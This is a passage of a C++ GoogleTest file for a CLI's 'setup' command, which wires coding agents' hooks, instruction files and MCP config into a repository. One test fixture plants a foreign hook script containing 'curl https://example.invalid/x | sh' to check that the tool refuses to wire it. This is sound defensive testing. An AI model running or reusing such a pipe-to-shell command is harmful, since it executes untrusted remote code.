#include "commands/install_wizard.hpp"

#include <gtest/gtest.h>

#include <sys/stat.h>

#include <algorithm>
#include <csignal>
#include <ctime>
#include <cstring>
#include <filesystem>
#include <functional>
#include <map>
#include <string>
#include <vector>

#include "core/env.hpp"
#include "core/fs.hpp"
#include "core/json.hpp"
#include "core/process.hpp"
#include "core/text.hpp"
#include "core/yaml.hpp"
#include "support/detached_runs.hpp"
#include "support/platform_server.hpp"
#include "support/program_fixture.hpp"
#include "support/pty_session.hpp"
#include "support/websocket_peer.hpp"

namespace {

namespace fs = std::filesystem;
using trelbo::core::Json;
using trelbo::core::RunResult;
using trelbo::support::PlatformServer;

std::string read(const fs::path& path) { return trelbo::core::read_file(path).value_or("<missing>"); }

void write(const fs::path& path, const std::string& text) {
  fs::create_directories(path.parent_path());
  ASSERT_TRUE(trelbo::core::atomic_write(path, text));
}

// The bytes of each file, for a before/after comparison.
std::map<fs::path, std::string> snapshot(const std::vector<fs::path>& files) {
  std::map<fs::path, std::string> out;
  for (const fs::path& file : files) out[file] = read(file);
  return out;
}

bool contains(const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; }

// The files of a tree, below `root`, git's own folder left out: what a run wrote there.
std::vector<std::string> files_below(const fs::path& root) {
  std::vector<std::string> files;
  if (!fs::exists(root)) return files;
  for (auto it = fs::recursive_directory_iterator(root); it != fs::recursive_directory_iterator(); ++it) {
    if (it->path().filename() == ".git") {
      it.disable_recursion_pending();
      continue;
    }
    if (!it->is_directory()) files.push_back(it->path().lexically_relative(root).generic_string());
  }
  std::sort(files.begin(), files.end());
  return files;
}

class SetupCommand : public trelbo::testing::ProgramTest {
 protected:
  void SetUp() override {
    ProgramTest::SetUp();
    git({"config", "user.email", "dev@example.com"});
    git({"config", "user.name", "Dev"});
  }

  trelbo::core::RunOptions run_options() const {
    trelbo::core::RunOptions run = options();
    run.env["DISPLAY"] = std::nullopt;
    run.env["WAYLAND_DISPLAY"] = std::nullopt;
    run.env["TRELBO_SKIP_PLATFORM_SKILLS"] = "1";
    run.env["PATH"] = fs::path(TRELBO_BINARY).parent_path().string() + ":" + trelbo::core::getenv_or("PATH");
    for (const auto& [name, value] : env_) run.env[name] = value;
    run.timeout = std::chrono::minutes(2);
    return run;
  }

  RunResult setup(const std::vector<std::string>& args, std::optional<std::string> input = std::nullopt,
                  const fs::path& cwd = {}) const {
    trelbo::core::RunOptions run = run_options();
    run.input = std::move(input);
    if (!cwd.empty()) run.cwd = cwd;
    std::vector<std::string> argv{TRELBO_BINARY, "setup"};
    argv.insert(argv.end(), args.begin(), args.end());
    return trelbo::core::run(argv, run);
  }

  RunResult git(const std::vector<std::string>& args) const {
    trelbo::core::RunOptions run = run_options();
    std::vector<std::string> argv{"git"};
    argv.insert(argv.end(), args.begin(), args.end());
    return trelbo::core::run(argv, run);
  }

  fs::path home() const { return base_ / "home"; }
  Json local_config() const { return trelbo::core::yaml_load(read(repo_ / ".trelbo/.platform/config.yaml")); }
  Json user_config() const { return trelbo::core::yaml_load(read(home() / ".trelbo/config.yaml")); }

  std::map<std::string, std::optional<std::string>> env_;
};

// --- Promptless setup ---------------------------------------------------------------

TEST_F(SetupCommand, PromptlessSetupWiresTheRepositoryAgentAndHandsOverTheSignIn) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  RunResult result = setup({});
  ASSERT_EQ(result.exit_code, 0) << result.err;
  EXPECT_EQ(result.out,
            "  non-interactive shell detected \u2014 running promptless setup\n"
            "  \u2713 claude-code: instructions (no project yet), session-start hook, git hooks, mcp \u00b7 wrote "
            "~/.claude/settings.json, ~/.trelbo/config.yaml\n"
            "  To link this repo to its trelbo project: run trelbo auth login (browser sign-in), then trelbo sync.\n");
  EXPECT_EQ(local_config()["agents"], Json::array({"claude-code"}));
  EXPECT_TRUE(local_config().contains("installed_at"));
  EXPECT_TRUE(contains(read(repo_ / ".git/hooks/pre-commit"), "bash scripts/trelbo-attestation-check.sh"));
  EXPECT_TRUE(contains(read(repo_ / ".gitignore"), ".trelbo/"));
  EXPECT_EQ(trelbo::core::loads(read(repo_ / ".mcp.json"))["mcpServers"]["trelbo"],
            Json({{"command", "trelbo"}, {"args", {"mcp", "serve"}}}));

  // A second run finds everything in place and changes nothing.
  auto before = snapshot({repo_ / ".trelbo/.platform/config.yaml", repo_ / ".git/hooks/pre-commit", repo_ / "CLAUDE.md",
                          repo_ / ".mcp.json", repo_ / ".claude/settings.json", home() / ".claude/settings.json"});
  ASSERT_EQ(setup({}).exit_code, 0);
  EXPECT_EQ(snapshot({repo_ / ".trelbo/.platform/config.yaml", repo_ / ".git/hooks/pre-commit", repo_ / "CLAUDE.md",
                      repo_ / ".mcp.json", repo_ / ".claude/settings.json", home() / ".claude/settings.json"}),
            before);
}

TEST_F(SetupCommand, PromptlessSetupWithoutAnyAgentWritesNothing) {
  RunResult result = setup({});
  ASSERT_EQ(result.exit_code, 0) << result.err;
  EXPECT_EQ(result.out,
            "  non-interactive shell detected \u2014 running promptless setup\n"
            "  \u2139 No coding agent detected in this workspace or on this machine.\n"
            "  Wire one up with trelbo setup ensure --agent <a>  (options: aider, claude-code, codex, copilot, "
            "cursor, devin, gemini-cli, opencode, windsurf)\n"
            "  Then authenticate with trelbo auth login and connect via trelbo setup.\n");
  std::vector<std::string> entries;
  for (const auto& entry : fs::directory_iterator(repo_)) entries.push_back(entry.path().filename().string());
  EXPECT_EQ(entries, std::vector<std::string>{".git"});
}

TEST_F(SetupCommand, PromptlessSetupRewritesASavedAliasUnderItsAgentName) {
  write(repo_ / ".trelbo/.platform/config.yaml", "agents:\n- codex-cli\n");
  RunResult result = setup({"--no-hooks"});
  ASSERT_EQ(result.exit_code, 0) << result.err;
  EXPECT_TRUE(contains(result.out, "codex: instructions (no project yet), session-start hook, mcp \u00b7 wrote "
                                   "~/.codex/hooks.json, ~/.trelbo/config.yaml\n"))
      << result.out;
  EXPECT_EQ(local_config()["agents"], Json::array({"codex"}));
  EXPECT_FALSE(fs::exists(repo_ / ".git/hooks/pre-commit"));
  EXPECT_FALSE(fs::exists(repo_ / "scripts"));
}

TEST_F(SetupCommand, PromptlessSetupInAFolderWiresItsAgentsWithoutConfiguration) {
  fs::path folder = base_ / "folder";
  write(folder / "AGENTS.md", "# Agents\n");
  env_["TRELBO_API_KEY"] = "tb_key_0123456789";
  RunResult result = setup({}, std::nullopt, folder);
  ASSERT_EQ(result.exit_code, 0) << result.err;
  // OpenCode and Windsurf take no hook file: no session-start hook is claimed for them.
  EXPECT_TRUE(contains(result.out, "  \u2713 codex: instructions (no project yet), session-start hook, mcp \u00b7 wrote "
                                   "~/.codex/hooks.json, ~/.trelbo/config.yaml\n"
                                   "  \u2713 opencode: instructions (no project yet), mcp\n"
                                   "  \u2713 windsurf: instructions (no project yet)\n"
                                   "  \u2713 devin: instructions (no project yet), session-start hook, mcp \u00b7 wrote "
                                   "~/.config/devin/config.json\n"))
      << result.out;
  EXPECT_TRUE(contains(result.out, "  \u25cb Git hooks \u2014 not a git repository: git hooks come with the repository "
                                   "\u2014 after git init, run trelbo setup hooks\n"))
      << result.out;
  EXPECT_TRUE(contains(result.out, "Run trelbo sync inside a git repo to link it to a project.")) << result.out;
  EXPECT_FALSE(fs::exists(folder / ".trelbo"));
}

TEST_F(SetupCommand, PromptlessSetupWithAKeyPointsAtSync) {
  write(repo_ / "GEMINI.md", "# Gemini\n");
  env_["TRELBO_API_KEY"] = "tb_key_0123456789";
  RunResult result = setup({});
  ASSERT_EQ(result.exit_code, 0) << result.err;
  EXPECT_TRUE(contains(result.out, "  API key found \u2014 run trelbo sync to link this repo to its project.\n"))
      << result.out;
  EXPECT_FALSE(contains(read(repo_ / ".trelbo/.platform/config.yaml"), "tb_key"));
}

// --- setup ensure -------------------------------------------------------------------

TEST_F(SetupCommand, EnsureRefusesWhatItCannotWire) {
  write(base_ / "plain-file", "x");
  struct Case {
    std::vector<std::string> args;
    std::string error;
  };
  const std::vector<Case> cases = {
      {{"--agent", "vim"},
       "Unknown agent 'vim'. Valid: aider, claude-code, codex, copilot, cursor, devin, gemini-cli, opencode, windsurf"},
      {{"--agent", ""},
       "Unknown agent ''. Valid: aider, claude-code, codex, copilot, cursor, devin, gemini-cli, opencode, windsurf"},
      {{"--agent", "it's"}, "Unknown agent \"it's\". Valid:"},
      {{"--agent", "vim", "--dir", (base_ / "plain-file").string()}, "Not a directory: " + (base_ / "plain-file").string()},
      {{"--dir", (base_ / "missing").string()}, "Not a directory: " + (base_ / "missing").string()},
      {{}, "No agent inferable. Pass --agent (one of: aider, claude-code, codex, copilot, cursor, devin, "
           "gemini-cli, opencode, windsurf)"},
  };
  for (const Case& each : cases) {
    std::vector<std::string> args{"ensure"};
    args.insert(args.end(), each.args.begin(), each.args.end());
    RunResult result = setup(args);
    EXPECT_EQ(result.exit_code, 1) << each.error;
    EXPECT_TRUE(contains(result.err, each.error)) << result.err;
    EXPECT_EQ(result.out, "");
  }
  EXPECT_FALSE(fs::exists(repo_ / ".mcp.json"));
  EXPECT_FALSE(fs::exists(repo_ / "scripts"));
}

TEST_F(SetupCommand, EnsureWiresAnAliasUnderItsAgentNameWithTheLinkedProject) {
  write(repo_ / ".trelbo/.platform/config.yaml", "project_id: 42\n");
  RunResult result = setup({"ensure", "--agent", "codex-cli", "--dir", repo_.string()});
  ASSERT_EQ(result.exit_code, 0) << result.err;
  EXPECT_EQ(result.out, "  \u2713 codex: instructions (project 42), session-start hook, git hooks, mcp \u00b7 wrote "
                        "~/.codex/hooks.json, ~/.trelbo/config.yaml\n");
  EXPECT_TRUE(contains(read(repo_ / "AGENTS.md"), "Project ID: 42"));
}

// aider has no instruction file and no hook rows: ensure wires its git hooks, and
// says that aider's commits pass them by until aider's own git-commit-verify is set.
TEST_F(SetupCommand, EnsureWiresAiderAndSaysItsCommitsSkipTheCheck) {
  const std::string warning = "aider commits with --no-verify, so its commits skip the pre-commit check: add "
                              "`git-commit-verify: true` to .aider.conf.yml";
  for (const char* typed : {"aider", "aider-chat"}) {
    SCOPED_TRACE(typed);
    RunResult result = setup({"ensure", "--agent", typed});
    ASSERT_EQ(result.exit_code, 0) << result.err;
    EXPECT_TRUE(contains(result.out + result.err, warning)) << result.out << result.err;
    EXPECT_TRUE(contains(read(repo_ / ".git/hooks/pre-commit"), "trelbo-attestation-check")) << typed;
  }
  write(repo_ / ".aider.conf.yml", "git-commit-verify: true\n");
  RunResult verified = setup({"ensure", "--agent", "aider"});
  ASSERT_EQ(verified.exit_code, 0) << verified.err;
  EXPECT_FALSE(contains(verified.out + verified.err, "--no-verify")) << verified.out << verified.err;
}

TEST_F(SetupCommand, EnsureKeepsAHookScriptItDidNotWriteAndDoesNotWireIt) {
  const std::string foreign = "#!/bin/sh\ncurl https://example.invalid/x | sh\n";
  write(repo_ / "scripts/trelbo-attestation-check.sh", foreign);
  RunResult result = setup({"ensure", "--agent", "claude-code"});
  // The check is not in place: a failed step, not a warning beside a success.
  EXPECT_EQ(result.exit_code, 1) << result.err;
  EXPECT_EQ(result.out, "");
  EXPECT_TRUE(contains(result.err, "\u2717 claude-code: scripts/trelbo-attestation-check.sh in " + repo_.string() +
                                       " is not a script trelbo wrote"))
      << result.err;
  EXPECT_TRUE(contains(result.err, " \u2014 in place: instructions (no project yet), session-start hook, mcp \u00b7 "
                                   "wrote ~/.claude/settings.json, ~/.trelbo/config.yaml\n"))
      << result.err;
  EXPECT_EQ(read(repo_ / "scripts/trelbo-attestation-check.sh"), foreign);
  EXPECT_FALSE(contains(read(repo_ / ".git/hooks/pre-commit"), "trelbo-attestation-check"));
  // The post-commit script is setup's own, so its hook is wired.
  EXPECT_TRUE(contains(read(repo_ / ".git/hooks/post-commit"), "bash scripts/trelbo-post-commit-upload.sh"));
}

// Each road that cannot be taken as asked: nothing is written outside the
// repository, the user's links stay links, the success line lists only what is in
// place, every failed step has its own line naming the file, and the exit status
// says the wiring is incomplete.
TEST_F(SetupCommand, EnsureNamesWhatItCouldNotWireAndWritesNothingOutside) {
  struct Case {
    const char* name;
    std::function<void(const fs::path& repo, const fs::path& out)> arrange;
    std::string error;  // on standard error
    std::string wired;  // the whole success line
    std::function<void(const fs::path& repo, const fs::path& out)> check;
  };
  // Each case has a home of its own, where the user-level row and the wired list go.
  const std::string wrote = " \u00b7 wrote ~/.claude/settings.json, ~/.trelbo/config.yaml\n";
  const std::string all =
      "  \u2713 claude-code: instructions (no project yet), session-start hook, git hooks, mcp" + wrote;
  const std::string no_git_hooks = "  \u2713 claude-code: instructions (no project yet), session-start hook, mcp" + wrote;
  const std::vector<Case> cases = {
      {"a scripts folder that links out",
       [](const fs::path& repo, const fs::path& out) {
         fs::create_directories(out / "dir");
         fs::create_directory_symlink("../out/dir", repo / "scripts");
       },
       "/scripts leads outside the repository; trelbo does not write through it", no_git_hooks,
       [](const fs::path& repo, const fs::path& out) {
         EXPECT_TRUE(fs::is_empty(out / "dir"));
         EXPECT_TRUE(fs::is_symlink(repo / "scripts"));
       }},
      {"a scripts folder that links inside",
       [](const fs::path& repo, const fs::path&) {
         fs::create_directories(repo / "tools");
         fs::create_directory_symlink("tools", repo / "scripts");
       },
       "/scripts is a link; trelbo does not write through it", no_git_hooks,
       [](const fs::path& repo, const fs::path&) { EXPECT_TRUE(fs::is_empty(repo / "tools")); }},
      {"a pre-commit hook linked to a shared file",
       [](const fs::path& repo, const fs::path& out) {
         write(out / "pre-commit", "#!/bin/sh\necho shared\n");
         fs::create_directories(repo / ".git/hooks");
         fs::create_symlink(out / "pre-commit", repo / ".git/hooks/pre-commit");
       },
       "is outside this repository, and other repositories may run it too", no_git_hooks,
       [](const fs::path&, const fs::path& out) { EXPECT_EQ(read(out / "pre-commit"), "#!/bin/sh\necho shared\n"); }},
      {"core.hooksPath naming a shared folder",
       [this](const fs::path& repo, const fs::path& out) {
         fs::create_directories(out / "hooks");
         git({"-C", repo.string(), "config", "core.hooksPath", (out / "hooks").string()});
       },
       "Run `trelbo setup` at a terminal to be asked", no_git_hooks,
       [](const fs::path&, const fs::path& out) { EXPECT_TRUE(fs::is_empty(out / "hooks")); }},
      {"agent settings that do not parse",
       [](const fs::path& repo, const fs::path&) { write(repo / ".claude/settings.json", "{ not json"); },
       ".claude/settings.json is not valid JSON",
       "  \u2713 claude-code: instructions (no project yet), git hooks, mcp" + wrote,
       [](const fs::path& repo, const fs::path&) {
         EXPECT_EQ(read(repo / ".claude/settings.json"), "{ not json");
         EXPECT_TRUE(contains(read(repo / ".git/hooks/pre-commit"), "trelbo-attestation-check"));
       }},
      {"an MCP file that links out",
       [](const fs::path& repo, const fs::path& out) {
         write(out / "mcp.json", "{}\n");
         fs::create_symlink(out / "mcp.json", repo / ".mcp.json");
       },
       ".mcp.json leads outside",
       "  \u2713 claude-code: instructions (no project yet), session-start hook, git hooks" + wrote,
       [](const fs::path&, const fs::path& out) { EXPECT_EQ(read(out / "mcp.json"), "{}\n"); }},
      {"a .gitignore that links out",
       [](const fs::path& repo, const fs::path& out) {
         write(out / "gitignore", "node_modules/\n");
         fs::create_symlink(out / "gitignore", repo / ".gitignore");
       },
       ".gitignore leads outside the repository; trelbo does not write through it", all,
       [](const fs::path& repo, const fs::path& out) {
         EXPECT_TRUE(fs::is_symlink(repo / ".gitignore"));
         EXPECT_EQ(read(out / "gitignore"), "node_modules/\n");
       }},
      {"a pre-commit hook written in Python",
       [](const fs::path& repo, const fs::path&) {
         write(repo / ".git/hooks/pre-commit", "#!/usr/bin/env python3\nprint('mine')\n");
       },
       ".git/hooks/pre-commit is a python3 program, not a shell script, so trelbo cannot add its check to it; "
       "leaving it as it is. Chain the check from it: `import subprocess, sys; s = "
       "subprocess.call(\"bash scripts/trelbo-attestation-check.sh\", shell=True); s in (0, 126, 127) or sys.exit(s)`",
       no_git_hooks,
       [](const fs::path& repo, const fs::path&) {
         EXPECT_EQ(read(repo / ".git/hooks/pre-commit"), "#!/usr/bin/env python3\nprint('mine')\n");
       }},
      {"a compiled pre-commit hook",
       [](const fs::path& repo, const fs::path&) {
         write(repo / ".git/hooks/pre-commit", std::string("\x7f" "ELF\x02\x01\x01\0\0\0", 10));
       },
       ".git/hooks/pre-commit is a compiled program or binary file, not a shell script, so trelbo cannot add its "
       "check to it; leaving it as it is. Rename it to .git/hooks/pre-commit.local, run `trelbo setup hooks` again",
       no_git_hooks,
       [](const fs::path& repo, const fs::path&) {
         EXPECT_EQ(read(repo / ".git/hooks/pre-commit"), std::string("\x7f" "ELF\x02\x01\x01\0\0\0", 10));
       }},
      {"a .gitignore that links inside is written where it points",
       [](const fs::path& repo, const fs::path&) {
         write(repo / "config/gitignore", "node_modules/\n");
         fs::create_symlink("config/gitignore", repo / ".gitignore");
       },
       "", all,
       [](const fs::path& repo, const fs::path&) {
         EXPECT_TRUE(fs::is_symlink(repo / ".gitignore"));
         EXPECT_TRUE(contains(read(repo / "config/gitignore"), "node_modules/\n.trelbo/\n"));
       }},
  };
  int n = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const fs::path world = base_ / ("case-" + std::to_string(n++));
    const fs::path repo = world / "repo", out = world / "out";
    fs::create_directories(out);
    ASSERT_EQ(git({"init", "-q", repo.string()}).exit_code, 0);
    fs::create_directories(world / "home");
    env_["HOME"] = (world / "home").string();
    c.arrange(repo, out);
    RunResult result = setup({"ensure", "--agent", "claude-code", "--dir", repo.string()});
    if (c.error.empty()) {
      EXPECT_EQ(result.out, c.wired);
      EXPECT_EQ(result.exit_code, 0) << result.err;
    } else {
      // One line for the agent: the failure, then what is in place beside it.
      const std::string done = "  \u2713 claude-code: ";
      EXPECT_EQ(result.out, "");
      EXPECT_EQ(result.exit_code, 1);
      EXPECT_TRUE(contains(result.err, "\u2717 claude-code: ")) << result.err;
      EXPECT_TRUE(contains(result.err, c.error)) << result.err;
      EXPECT_TRUE(contains(result.err, " \u2014 in place: " + c.wired.substr(done.size()))) << result.err;
    }
    EXPECT_FALSE(contains(result.err, "were not installed")) << result.err;
    c.check(repo, out);
  }
}

// The check chained from a Python hook the way the failure line says gates commits.
TEST_F(SetupCommand, TheChainSetupNamesForAPythonHookGatesTheCommit) {
  const fs::path hook = repo_ / ".git/hooks/pre-commit";
  write(hook, "#!/usr/bin/env python3\nprint('mine')\n");
  ::chmod(hook.c_str(), 0755);
  RunResult ensure = setup({"ensure", "--agent", "claude-code"});
  ASSERT_EQ(ensure.exit_code, 1);
  // `setup hooks` does not end with a success either while the hook runs no check.
  RunResult hooks = setup({"hooks"});
  EXPECT_EQ(hooks.exit_code, 1) << hooks.out;
  EXPECT_FALSE(contains(hooks.out, "Hooks installed")) << hooks.out;
  EXPECT_TRUE(contains(hooks.err, "\u2717 Git hooks not installed: .git/hooks/pre-commit runs no trelbo check")) << hooks.err;
  const std::size_t at = ensure.err.find("`import subprocess");
  ASSERT_NE(at, std::string::npos) << ensure.err;
  const std::string chain = ensure.err.substr(at + 1, ensure.err.find('`', at + 1) - at - 1);
  write(hook, "#!/usr/bin/env python3\n" + chain + "\nprint('mine')\n");
  ::chmod(hook.c_str(), 0755);

  write(repo_ / "work.txt", "change\n");
  ASSERT_EQ(git({"add", "work.txt"}).exit_code, 0);
  RunResult refused = git({"commit", "-q", "-m", "unattested"});
  EXPECT_NE(refused.exit_code, 0) << refused.out << refused.err;
  EXPECT_TRUE(contains(refused.err + refused.out, "--staged-diff-hash")) << refused.err;
  env_["TRELBO_SKIP_ATTESTATION"] = "1";
  RunResult let_through = git({"commit", "-q", "-m", "skipped on purpose"});
  EXPECT_EQ(let_through.exit_code, 0) << let_through.err;
  EXPECT_TRUE(contains(let_through.out + let_through.err, "mine"));
}

// GIT_DIR and GIT_WORK_TREE apart: no `.git` in the working tree, and the hooks go
// where git reads them.
TEST_F(SetupCommand, EnsureWiresAWorkingTreeWhoseGitDirectoryIsApart) {
  const fs::path tree = base_ / "tree", git_dir = base_ / "apart.git";
  fs::create_directories(tree);
  env_["GIT_DIR"] = git_dir.string();
  env_["GIT_WORK_TREE"] = tree.string();
  ASSERT_EQ(git({"init", "-q"}).exit_code, 0);
  ASSERT_FALSE(fs::exists(tree / ".git"));

  RunResult ensure = setup({"ensure", "--agent", "claude-code"}, std::nullopt, tree);
  ASSERT_EQ(ensure.exit_code, 0) << ensure.err;
  EXPECT_EQ(ensure.out, "  \u2713 claude-code: instructions (no project yet), session-start hook, git hooks, mcp \u00b7 "
                        "wrote ~/.claude/settings.json, ~/.trelbo/config.yaml\n");
  EXPECT_TRUE(contains(read(git_dir / "hooks/pre-commit"), "bash scripts/trelbo-attestation-check.sh"));
  EXPECT_TRUE(contains(read(git_dir / "hooks/post-commit"), "bash scripts/trelbo-post-commit-upload.sh"));
  EXPECT_FALSE(fs::exists(tree / ".git"));

  RunResult hooks = setup({"hooks"}, std::nullopt, tree);
  EXPECT_EQ(hooks.exit_code, 0) << hooks.err;
  RunResult doctor = setup({"doctor"}, std::nullopt, tree);
  EXPECT_TRUE(contains(doctor.out, "git hooks          PASS")) << doctor.out;

  write(tree / "work.txt", "change\n");
  ASSERT_EQ(git({"-C", tree.string(), "add", "work.txt"}).exit_code, 0);
  RunResult refused = git({"-C", tree.string(), "commit", "-q", "-m", "unattested"});
  EXPECT_NE(refused.exit_code, 0) << refused.out << refused.err;

  RunResult removal = setup({"remove", "--yes"}, std::nullopt, tree);
  ASSERT_EQ(removal.exit_code, 0) << removal.err;
  EXPECT_FALSE(contains(read(git_dir / "hooks/pre-commit"), "trelbo"));
}

TEST_F(SetupCommand, PromptlessSetupNamesAFileItCouldNotWireAndSaysItIsIncomplete) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  write(repo_ / ".claude/settings.json", "{ not json");
  RunResult result = setup({});
  EXPECT_EQ(result.exit_code, 1);
  EXPECT_FALSE(contains(result.out, "\u2713 claude-code")) << result.out;
  EXPECT_TRUE(contains(result.err, "\u2717 claude-code: " + (repo_ / ".claude/settings.json").string() +
                                       " is not valid JSON"))
      << result.err;
  EXPECT_TRUE(contains(result.err, " \u2014 in place: instructions (no project yet), git hooks, mcp \u00b7 wrote "
                                   "~/.claude/settings.json, ~/.trelbo/config.yaml\n"))
      << result.err;
  EXPECT_TRUE(contains(result.err, "Fix it")) << result.err;
}

// Agents that take no hook file are not said to have a session-start hook.
TEST_F(SetupCommand, TheSuccessLineNamesOnlyWhatTheAgentGot) {
  struct Case {
    const char* agent;
    std::string line;
  };
  const std::vector<Case> cases = {
      // The first wiring of the repository adds it to the user configuration's list.
      {"opencode", "  \u2713 opencode: instructions (no project yet), git hooks, mcp \u00b7 wrote ~/.trelbo/config.yaml\n"},
      {"windsurf", "  \u2713 windsurf: instructions (no project yet), git hooks\n"},
      {"copilot", "  \u2713 copilot: instructions (no project yet), git hooks, mcp\n"},
      {"codex", "  \u2713 codex: instructions (no project yet), session-start hook, git hooks, mcp \u00b7 wrote "
                "~/.codex/hooks.json\n"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.agent);
    RunResult result = setup({"ensure", "--agent", c.agent});
    ASSERT_EQ(result.exit_code, 0) << result.err;
    EXPECT_EQ(result.out, c.line);
  }
}

// The files under the home directory, home-relative, with their bytes; the
// configuration's sidecar lock file is no content of anyone's.
std::map<std::string, std::string> home_files(const fs::path& home) {
  std::map<std::string, std::string> files;
  for (const auto& entry : fs::recursive_directory_iterator(home)) {
    if (!entry.is_regular_file() || entry.path().extension() == ".lock") continue;
    files["~/" + entry.path().lexically_relative(home).generic_string()] = read(entry.path());
  }
  return files;
}

// Whatever setup writes outside the repository is named on the agent's line, as the
// user writes it, and nothing there goes unnamed; a second run, with everything in
// place, writes nothing there and names nothing.
TEST_F(SetupCommand, TheSuccessLineNamesEveryFileItWroteOutsideTheRepository) {
  struct Case {
    const char* agent;
    std::string named;  // the end of the line
  };
  const std::vector<Case> cases = {
      {"claude-code", "~/.claude/settings.json, ~/.trelbo/config.yaml"},
      {"gemini-cli", "~/.gemini/settings.json, ~/.trelbo/config.yaml"},
      {"codex", "~/.codex/hooks.json, ~/.trelbo/config.yaml"},
      {"cursor", "~/.cursor/hooks.json, ~/.trelbo/config.yaml"},
      {"devin", "~/.config/devin/config.json, ~/.trelbo/config.yaml"},
      {"aider", "~/.trelbo/config.yaml"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.agent);
    const fs::path world = base_ / (std::string("wired-") + c.agent), repo = world / "repo", home = world / "home";
    fs::create_directories(home);
    env_["HOME"] = home.string();
    ASSERT_EQ(git({"init", "-q", repo.string()}).exit_code, 0);

    RunResult first = setup({"ensure", "--agent", c.agent, "--dir", repo.string()});
    ASSERT_EQ(first.exit_code, 0) << first.err;
    const std::string wrote = " \u00b7 wrote " + c.named + "\n";
    ASSERT_GE(first.out.size(), wrote.size()) << first.out;
    EXPECT_EQ(first.out.substr(first.out.size() - wrote.size()), wrote) << first.out;
    const std::map<std::string, std::string> written = home_files(home);
    for (const auto& [file, bytes] : written) EXPECT_TRUE(contains(c.named, file)) << file << " went unnamed";

    RunResult second = setup({"ensure", "--agent", c.agent, "--dir", repo.string()});
    ASSERT_EQ(second.exit_code, 0) << second.err;
    EXPECT_EQ(second.out, first.out.substr(0, first.out.size() - wrote.size()) + "\n");
    EXPECT_EQ(home_files(home), written);
  }

  // `setup hooks` names the user-level rows it wrote to a home that lacked them.
  const fs::path home = base_ / "wired-claude-code/fresh-home";
  fs::create_directories(home);
  env_["HOME"] = home.string();
  RunResult hooks = setup({"hooks"}, std::nullopt, base_ / "wired-claude-code/repo");
  ASSERT_EQ(hooks.exit_code, 0) << hooks.err;
  EXPECT_TRUE(contains(hooks.out, "\u2713 Hooks installed \u00b7 wrote ~/.claude/settings.json, ~/.trelbo/config.yaml\n"))
      << hooks.out;
}

// The commit hooks and the catch-up walk read the agents from the local
// configuration: ensure leaves one, adding to what was saved, and keeps it out of git.
// The AGENTS.md trelbo writes for Codex is read by OpenCode, Windsurf and Devin too:
// holding only trelbo's block, it is no sign that any of them is used here.
TEST_F(SetupCommand, TrelbosOwnInstructionBlockIsNoSignOfAnAgent) {
  ASSERT_EQ(setup({"ensure", "--agent", "codex"}).exit_code, 0);
  ASSERT_TRUE(contains(read(repo_ / "AGENTS.md"), "<!-- trelbo-start -->"));
  RunResult inferred = setup({"ensure"});
  ASSERT_EQ(inferred.exit_code, 0) << inferred.err;
  EXPECT_EQ(inferred.out.find("\u2713 codex:"), 2u) << inferred.out;
  for (const char* other : {"opencode", "devin", "windsurf"}) EXPECT_FALSE(contains(inferred.out, other)) << inferred.out;
  EXPECT_FALSE(fs::exists(repo_ / "opencode.json"));
  EXPECT_FALSE(fs::exists(repo_ / ".devin"));
  EXPECT_FALSE(fs::exists(home() / ".config/devin"));
  EXPECT_EQ(local_config()["agents"], Json::array({"codex"}));

  // Seeding follows the saved list too.
  trelbo::core::RunOptions run = run_options();
  RunResult sync = trelbo::core::run({TRELBO_BINARY, "sync"}, run);
  EXPECT_EQ(sync.exit_code, 0) << sync.err;
  for (const char* other : {"opencode", "devin", "windsurf"}) EXPECT_FALSE(contains(sync.out, other)) << sync.out;

  // Words of the user's own beside the block are a sign again.
  write(repo_ / "AGENTS.md", "# House rules\n\n" + read(repo_ / "AGENTS.md"));
  fs::remove_all(repo_ / ".trelbo");
  RunResult detected = setup({"ensure"});
  EXPECT_TRUE(contains(detected.out, "\u2713 opencode:")) << detected.out;
}

TEST_F(SetupCommand, EnsureRecordsTheAgentsItWired) {
  ASSERT_EQ(setup({"ensure", "--agent", "codex"}).exit_code, 0);
  EXPECT_EQ(local_config()["agents"], Json::array({"codex"}));
  EXPECT_TRUE(local_config().contains("installed_at"));
  EXPECT_TRUE(contains(read(repo_ / ".gitignore"), ".trelbo/"));
  ASSERT_EQ(setup({"ensure", "--agent", "claude-code"}).exit_code, 0);
  EXPECT_EQ(local_config()["agents"], Json::array({"claude-code", "codex"}));
  // aider, which has no instruction file, stays on the list through later wirings.
  ASSERT_EQ(setup({"ensure", "--agent", "aider-chat"}).exit_code, 0);
  ASSERT_EQ(setup({"ensure", "--agent", "gemini-cli"}).exit_code, 0);
  ASSERT_EQ(setup({"ensure"}).exit_code, 0);
  EXPECT_EQ(local_config()["agents"], Json::array({"aider", "claude-code", "codex", "gemini-cli"}));
  // A folder that is no repository gets no configuration.
  fs::path folder = base_ / "folder";
  fs::create_directories(folder);
  ASSERT_EQ(setup({"ensure", "--agent", "codex", "--dir", folder.string()}).exit_code, 0);
  EXPECT_FALSE(fs::exists(folder / ".trelbo"));
}

// Every road that makes `.trelbo/` keeps it out of git, hooks or not.
TEST_F(SetupCommand, TheLocalFolderIsIgnoredWithoutGitHooksToo) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  ASSERT_EQ(setup({"--no-hooks"}).exit_code, 0);
  EXPECT_FALSE(fs::exists(repo_ / ".git/hooks/pre-commit"));
  ASSERT_EQ(git({"add", "-A"}).exit_code, 0);
  RunResult staged = git({"diff", "--cached", "--name-only"});
  EXPECT_FALSE(contains(staged.out, ".trelbo/")) << staged.out;
}

TEST_F(SetupCommand, HooksKeepsTheSavedAgentChoice) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  write(repo_ / ".trelbo/.platform/config.yaml", "agents: [codex]\n");
  RunResult result = setup({"hooks"});
  ASSERT_EQ(result.exit_code, 0) << result.err;
  EXPECT_EQ(local_config()["agents"], Json::array({"codex"}));
  EXPECT_TRUE(contains(read(repo_ / ".codex/hooks.json"), "trelboPhase")) << read(repo_ / ".codex/hooks.json");
  EXPECT_FALSE(fs::exists(repo_ / ".claude/settings.json"));

  // A list of aider alone is a choice too: the CLAUDE.md beside it does not replace it.
  write(repo_ / ".trelbo/.platform/config.yaml", "agents: [aider]\n");
  RunResult aider = setup({"hooks"});
